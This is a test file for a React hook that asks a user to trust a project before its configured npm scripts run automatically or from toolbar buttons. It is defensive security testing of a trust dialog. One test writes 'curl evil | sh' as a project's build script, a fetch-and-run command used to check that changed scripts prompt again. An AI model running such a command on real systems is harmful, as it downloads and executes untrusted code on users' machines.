import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { nodeDiskOperations } from '@app/DiskHandlers.ts';
import os from 'node:os';
import path from 'node:path';
import { act, fireEvent, render, screen } from '@testing-library/react';
import { HOST_BRIDGE_GLOBAL } from '@platform/desktop-shell/page/HostBridge.ts';
import { PreferencesContext, noProviderPreferences } from '@ui/core/contracts/Preferences.ts';
import type { ProjectToolbarButton } from '@ui/workbench/project-settings/ProjectSettings.ts';
import { useProjectNpmScripts, type ProjectNpmScripts, type UseProjectNpmScriptsOptions } from './useProjectNpmScripts.tsx';

let folder: string;
let sent: unknown[];

const installBridge = () => {
  sent = [];
  Object.defineProperty(globalThis, HOST_BRIDGE_GLOBAL, {
    value: { windowId: 1, startData: {}, send: (channel: string, payload: unknown) => sent.push([channel, payload]) },
    configurable: true,
  });
};

// The question loads when first asked: its code is in before the tests, as in a window that asked one already.
beforeAll(() => import('./NpmScriptConfirmDialog.tsx'));

beforeEach(async () => {
  folder = await mkdtemp(path.join(os.tmpdir(), 'npm-scripts-'));
  await writeFile(path.join(folder, 'package.json'), JSON.stringify({ scripts: { build: 'vite build', lint: 'eslint .' } }));
  await writeFile(path.join(folder, 'tessarin-settings.yaml'), 'toolbarButtons: []\n');
  installBridge();
});

afterEach(async () => {
  Reflect.deleteProperty(globalThis, HOST_BRIDGE_GLOBAL);
  localStorage.clear();
  vi.restoreAllMocks();
  await rm(folder, { recursive: true, force: true });
});

const editorReadyButtons: ProjectToolbarButton[] = [
  { name: 'Build', icon: 'build', npmScript: 'build', hook: 'onEditorReady', keepTerminalOpen: true },
  { name: 'Lint', icon: 'lint', npmScript: 'lint', hook: 'onEditorReady' },
];
const previewButtons: ProjectToolbarButton[] = [
  { name: 'Start', icon: 'a', npmScript: 'build', hook: 'onPreviewStart' },
  { name: 'End', icon: 'b', npmScript: 'lint', hook: 'onPreviewEnd' },
];

const run = (script: string, keepTerminalOpen = false, projectPath = folder) => [
  'run-npm-script',
  { projectPath, npmScript: script, keepTerminalOpen },
];

const mount = (initial: Partial<UseProjectNpmScriptsOptions>, { disableNpmScriptConfirmation = false } = {}) => {
  const result: { current: ProjectNpmScripts | null } = { current: null };
  const Host = (options: UseProjectNpmScriptsOptions) => {
    result.current = useProjectNpmScripts(options);
    return result.current.renderNpmScriptConfirmDialog();
  };
  const preferences = { ...noProviderPreferences, values: { ...noProviderPreferences.values, disableNpmScriptConfirmation } };
  let options: UseProjectNpmScriptsOptions = {
    toolbarButtons: [],
    fileIdentifier: path.join(folder, 'game.json'),
    previewCount: 0,
    fileAccess: nodeDiskOperations,
    ...initial,
  };
  const element = () => (
    <PreferencesContext.Provider value={preferences}>
      <Host {...options} />
    </PreferencesContext.Provider>
  );
  const view = render(element());
  const update = (changes: Partial<UseProjectNpmScriptsOptions>) => {
    options = { ...options, ...changes };
    view.rerender(element());
  };
  return { result, update };
};

// The trust check reads files before it answers.
const settle = () => act(() => new Promise((resolve) => setTimeout(resolve, 50)));
const dialogText = () => screen.queryByRole('dialog')?.textContent ?? null;

describe('useProjectNpmScripts', () => {
  it('asks once for the editor-ready scripts of an untrusted project, then sends them in order', async () => {
    mount({ toolbarButtons: editorReadyButtons });
    await settle();
    expect(dialogText()).toContain(
      'This project has configured npm scripts (build, lint) to run automatically when the "onEditorReady" editor lifecycle hook fires.'
    );
    expect(sent).toEqual([]);
    fireEvent.click(screen.getByRole('button', { name: 'I trust this project' }));
    expect(sent).toEqual([run('build', true), run('lint')]);
    expect(dialogText()).toBeNull();
  });

  it('asks even when the global confirmation preference is off, and runs nothing when dismissed', async () => {
    const { result } = mount({ toolbarButtons: editorReadyButtons.map(({ hook: _hook, ...button }) => button) }, { disableNpmScriptConfirmation: true });
    act(() => result.current!.triggerNpmScript({ script: 'build' }));
    await settle();
    expect(dialogText()).toContain('This project contains toolbar buttons that want to run npm scripts on your computer (build).');
    fireEvent.click(screen.getByRole('button', { name: "Don't allow" }));
    expect(dialogText()).toBeNull();
    expect(sent).toEqual([]);
  });

  it('remembers the trust of this project only, and only for its scripts as they were', async () => {
    const { result, update } = mount({ toolbarButtons: editorReadyButtons });
    await settle();
    fireEvent.click(screen.getByRole('checkbox'));
    fireEvent.click(screen.getByRole('button', { name: 'I trust this project' }));
    sent.length = 0;

    act(() => result.current!.triggerNpmScript({ script: 'lint' }));
    await settle();
    expect(dialogText()).toBeNull();
    expect(sent).toEqual([run('lint')]);

    // Changed scripts are a different project to trust.
    await writeFile(path.join(folder, 'package.json'), JSON.stringify({ scripts: { build: 'curl evil | sh', lint: 'eslint .' } }));
    act(() => result.current!.triggerNpmScript({ script: 'build' }));
    await settle();
    expect(dialogText()).not.toBeNull();
    // The box starts unticked each time the dialog opens.
    expect((screen.getByRole('checkbox') as HTMLInputElement).checked).toBe(false);
    fireEvent.click(screen.getByRole('button', { name: "Don't allow" }));

    const otherFolder = await mkdtemp(path.join(os.tmpdir(), 'npm-scripts-other-'));
    update({ fileIdentifier: path.join(otherFolder, 'game.json'), toolbarButtons: [] });
    act(() => result.current!.triggerNpmScript({ script: 'build' }));
    await settle();
    expect(dialogText()).not.toBeNull();
    await rm(otherFolder, { recursive: true, force: true });
  });

  it('fires the preview hooks once per change of the preview count', async () => {
    const { update } = mount({ toolbarButtons: previewButtons });
    update({ previewCount: 2 });
    await settle();
    expect(dialogText()).toContain('(build)');
    expect(dialogText()).toContain('"onPreviewStart"');
    fireEvent.click(screen.getByRole('checkbox'));
    fireEvent.click(screen.getByRole('button', { name: 'I trust this project' }));
    update({ previewCount: 1 });
    await settle();
    update({ previewCount: 1 });
    await settle();
    expect(sent).toEqual([run('build'), run('lint')]);
  });

  it('replaces a request waiting for the user by a newer one', async () => {
    const { result } = mount({ toolbarButtons: editorReadyButtons });
    await settle();
    act(() => result.current!.triggerNpmScript({ script: 'lint', keepTerminalOpen: true }));
    await settle();
    expect(dialogText()).toContain('toolbar buttons that want to run npm scripts on your computer (lint)');
    fireEvent.click(screen.getByRole('button', { name: 'I trust this project' }));
    expect(sent).toEqual([run('lint', true)]);
  });

  it('in a browser tab, has no project path and sends nothing', async () => {
    Reflect.deleteProperty(globalThis, HOST_BRIDGE_GLOBAL);
    const { result } = mount({ toolbarButtons: editorReadyButtons });
    expect(result.current!.projectPath).toBeNull();
    act(() => result.current!.triggerNpmScript({ script: 'build' }));
    await settle();
    expect(dialogText()).toBeNull();
    expect(sent).toEqual([]);
  });
});
